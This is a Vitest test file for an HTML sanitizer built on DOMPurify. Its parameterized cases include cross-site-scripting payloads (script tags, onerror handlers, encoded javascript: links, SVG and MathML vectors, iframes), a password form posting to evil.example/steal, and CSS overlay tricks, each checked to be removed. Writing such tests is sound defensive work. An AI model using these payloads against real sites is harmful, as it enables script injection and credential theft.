// @vitest-environment jsdom
import { describe, it, expect } from 'vitest'
import { sanitizeHtml } from './sanitize'

// Importing sanitizeHtml also registers the DOMPurify hook that the style cases depend on.
describe('sanitizeHtml', () => {
  it('keeps pictures, paragraphs, tables and web links', () => {
    const html =
      '<p>正文<strong>重点</strong></p><img src="/static/a.jpg" alt="图">' +
      '<table><thead><tr><th>项目</th></tr></thead><tbody><tr><td>值</td></tr></tbody></table>' +
      '<a href="https://example.com/x?a=1">链接</a>'
    // The output is parsed again so that the checks read elements and attributes and do not depend
    // on how the markup is written out.
    const out = new DOMParser().parseFromString(sanitizeHtml(html), 'text/html').body
    expect(out.querySelector('p strong')?.textContent).toBe('重点')
    expect(out.querySelector('img')?.getAttribute('src')).toBe('/static/a.jpg')
    expect(out.querySelector('tbody td')?.textContent).toBe('值')
    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://example.com/x?a=1')
  })

  it.each([
    ['script element', '<p>a</p><script>window.x=1</script>', /<script|window\.x/i],
    ['error handler', '<img src=x onerror="window.x=1">', /onerror/i],
    ['click handler', '<p onclick="window.x=1">a</p>', /onclick/i],
    ['script link', '<a href="javascript:window.x=1">a</a>', /javascript:/i],
    ['encoded script link', '<a href="jav&#x61;script:window.x=1">a</a>', /javascript:|window\.x/i],
    ['svg with script', '<svg><script>window.x=1</script></svg>', /<script|window\.x/i],
    ['frame', '<iframe src="https://evil.example"></iframe>', /iframe/i],
    ['frame with srcdoc', '<iframe srcdoc="<script>window.x=1</script>"></iframe>', /iframe|srcdoc|window\.x/i],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /meta|refresh|evil/i],
    ['math with a script link', '<math><mi xlink:href="javascript:window.x=1">m</mi></math>', /javascript:|xlink/i],
    ['form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="pw"><button>提交</button></form>', /<form|<input|<button|action=|evil/i],
    ['button with its own action', '<button formaction="https://evil.example">领取</button>', /<button|formaction|evil/i],
    ['select and textarea', '<select name="a"><option>1</option></select><textarea>t</textarea>', /<select|<option|<textarea/i],
    ['style block', '<style>body{display:none}</style><p>a</p>', /<style|display:none/i],
    ['fixed overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">中奖了</div>', /fixed/i],
    ['sticky block', '<div style="position: sticky; top: 0">广告</div>', /sticky/i],
    ['fixed written with an escape and a comment', '<div style="pos\\ition:/**/fixed;top:0">x</div>', /fixed/i],
    ['fixed in upper case and important', '<div style="POSITION: FIXED !important">x</div>', /fixed/i]
  ])('removes a %s', (_name, html, bad) => {
    expect(sanitizeHtml(html)).not.toMatch(bad)
  })

  // A removed form tag leaves its text behind, because DOMPurify keeps the content of forbidden
  // tags by default. Relative positioning has to survive, since only fixed and sticky are matched.
  it('keeps harmless styles and the text of a removed form', () => {
    const out = sanitizeHtml('<p style="color: red; text-align: center">红字</p><form action="https://evil.example">表格<input></form>' +
      '<div style="position: relative; top: 2px">相对</div>')
    // The style is matched loosely after parsing, so a rewritten style text with other spacing at
    // its end would still pass.
    const body = new DOMParser().parseFromString(out, 'text/html').body
    expect(body.querySelector('p')?.getAttribute('style')).toMatch(/color: red/)
    expect(body.textContent).toContain('表格')
    expect(body.querySelector('div')?.getAttribute('style')).toMatch(/relative/)
  })

  // An exact comparison proves that only the handler goes: the element and its src stay, and
  // nothing is added.
  it('keeps the harmless part of a dangerous picture', () => {
    expect(sanitizeHtml('<img src="x" onerror="alert(1)">')).toBe('<img src="x">')
  })
})
